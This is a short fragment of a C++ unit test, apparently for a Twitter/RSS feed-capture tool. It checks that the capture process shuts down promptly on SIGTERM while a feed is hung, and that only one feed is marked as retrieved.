    // terminate() sends SIGTERM.
    p->terminate();
    const ToolRun r = finish(*p, 30000);
    EXPECT_EQ(r.exitCode, 0) << r.err.toStdString();
    // Stopping within ten seconds shows the host does not wait for the hung feed to answer.
    EXPECT_LT(clock.elapsed(), 10000);
    EXPECT_EQ(stories(), 3);
    EXPECT_TRUE(activityLog().contains(QStringLiteral("Capture stopped")));
    // The feed it was waiting for is not marked read.
    EXPECT_EQ(count(QStringLiteral("SELECT COUNT(*) FROM [TwitterRSSFeeds] WHERE NOT [LastRetrieval] IS NULL")), 1);
}

ZEZE_INSTANTIATE_BACKEND_TEST(Capture);
